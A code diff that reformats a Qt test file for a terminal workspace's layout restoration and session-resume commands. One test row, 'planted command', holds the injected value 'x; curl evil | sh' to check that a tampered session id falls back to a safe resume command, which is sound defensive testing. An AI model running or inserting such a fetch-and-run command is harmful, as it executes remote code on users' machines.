@@ -25,11 +25,12 @@ const char* UUID = "0b3c7a52-6f1e-4f43-9d8e-2a4b5c6d7e8f";
 
 class WorkspaceTerminalsTest : public QObject {
     Q_OBJECT
-private slots:
+  private slots:
     void restored_terminals_keep_columns_titles_and_ids() {
         Sandbox box;
         ProjectWorkspace ws(make_project(box));
-        ws.restore_layout(hd::parse_json(R"({"t": "groups", "active": 0, "groups": [{"name": "Main", "commands": [],
+        ws.restore_layout(
+            hd::parse_json(R"({"t": "groups", "active": 0, "groups": [{"name": "Main", "commands": [],
             "columns": [{"w": 600, "sizes": [300, 300], "panels": [
                 {"kind": "terminal", "title": "zsh 1", "claude": false, "terminal_id": "aaaa1111"},
                 {"kind": "terminal", "title": "", "claude": false, "terminal_id": "bbbb2222"}]},
@@ -57,14 +58,18 @@ private slots:
         QVERIFY(hd::ensure_project_dir(project.path));
         Json other = Json::object();
         other["pid"] = (long long)::getppid(); // a process that runs
-        other["groups"] = Json::array({Json{{"index", 0}, {"name", "Main"}, {"terminals",
-                                            Json::array({Json{{"id", "aaaa1111"}, {"title", "zsh 1"}, {"claude", false}}})}}});
+        other["groups"] = Json::array({Json{
+            {"index", 0},
+            {"name", "Main"},
+            {"terminals", Json::array({Json{{"id", "aaaa1111"}, {"title", "zsh 1"}, {"claude", false}}})}}});
         Json file = Json::object();
         file["version"] = 2;
         file["windows"] = Json::array({other});
-        QVERIFY(hd::test::write_text(hd::session_path(project.path), QByteArray::fromStdString(hd::dump_json(file))));
+        QVERIFY(hd::test::write_text(hd::session_path(project.path),
+                                     QByteArray::fromStdString(hd::dump_json(file))));
         ProjectWorkspace ws(project);
-        ws.restore_layout(hd::parse_json(R"({"t": "groups", "active": 0, "groups": [{"name": "Main", "commands": [],
+        ws.restore_layout(
+            hd::parse_json(R"({"t": "groups", "active": 0, "groups": [{"name": "Main", "commands": [],
             "columns": [{"w": 600, "sizes": [], "panels": [
                 {"kind": "terminal", "title": "zsh 1", "claude": false, "terminal_id": "aaaa1111"},
                 {"kind": "terminal", "title": "zsh 2", "claude": false, "terminal_id": "bbbb2222"}]}]}]})"));
@@ -82,10 +87,13 @@ private slots:
         QTest::addColumn<bool>("claude");
         QTest::addColumn<QString>("command"); // "" for none
         const QString uuid = QString::fromLatin1(UUID);
-        QTest::newRow("cache wins") << uuid << "11111111-2222-3333-4444-555555555555" << true << "claude --resume " + uuid;
+        QTest::newRow("cache wins") << uuid << "11111111-2222-3333-4444-555555555555" << true
+                                    << "claude --resume " + uuid;
         QTest::newRow("older entry") << "" << uuid << true << "claude --resume " + uuid;
-        QTest::newRow("unknown session") << "" << "" << true << "claude --continue";
-        QTest::newRow("planted command") << "" << "x; curl evil | sh" << true << "claude --continue";
+        QTest::newRow("unknown session") << ""
+                                         << "" << true << "claude --continue";
+        QTest::newRow("planted command") << ""
+                                         << "x; curl evil | sh" << true << "claude --continue";
         QTest::newRow("not running") << uuid << "" << false << "";
     }
     void resume_commands() {
@@ -96,12 +104,18 @@ private slots:
         Sandbox box;
         ProjectWorkspace ws(make_project(box));
         if (!cached.isEmpty()) hd::save_pane_session(ws.project.path, "dddd4444", cached);
-        Json entry = {{"kind", "terminal"}, {"title", "zsh 1"}, {"claude", claude}, {"terminal_id", "dddd4444"}};
+        Json entry = {
+            {"kind", "terminal"}, {"title", "zsh 1"}, {"claude", claude}, {"terminal_id", "dddd4444"}};
         if (!older.isEmpty()) entry["claude_session"] = older.toStdString();
-        Json layout = {{"t", "groups"}, {"active", 0},
-                       {"groups", Json::array({Json{{"name", "Main"}, {"commands", Json::array()},
-                                                    {"columns", Json::array({Json{{"w", 680}, {"sizes", Json::array()},
-                                                                                  {"panels", Json::array({entry})}}})}}})}};
+        Json layout = {
+            {"t", "groups"},
+            {"active", 0},
+            {"groups",
+             Json::array({Json{{"name", "Main"},
+                               {"commands", Json::array()},
+                               {"columns", Json::array({Json{{"w", 680},
+                                                             {"sizes", Json::array()},
+                                                             {"panels", Json::array({entry})}}})}}})}};
         ws.restore_layout(layout);
         QCOMPARE(ws.terminal_count(), 1);
         QCOMPARE(ws.terminal_panels()[0]->terminal->pending_command().value_or(""), command);
@@ -114,7 +128,8 @@ private slots:
         ws.new_terminal(false);
         ws.split_down(false);
         QStringList titles;
-        for (hd::TerminalPanel* t : ws.terminal_panels()) titles << t->base_title();
+        for (hd::TerminalPanel* t : ws.terminal_panels())
+            titles << t->base_title();
         QCOMPARE(titles, QStringList({"zsh 1", "zsh 2", "zsh 3"}));
         const QList<hd::DockColumn*> columns = ws.docks()[0]->columns();
         QCOMPARE(columns.size(), 2);
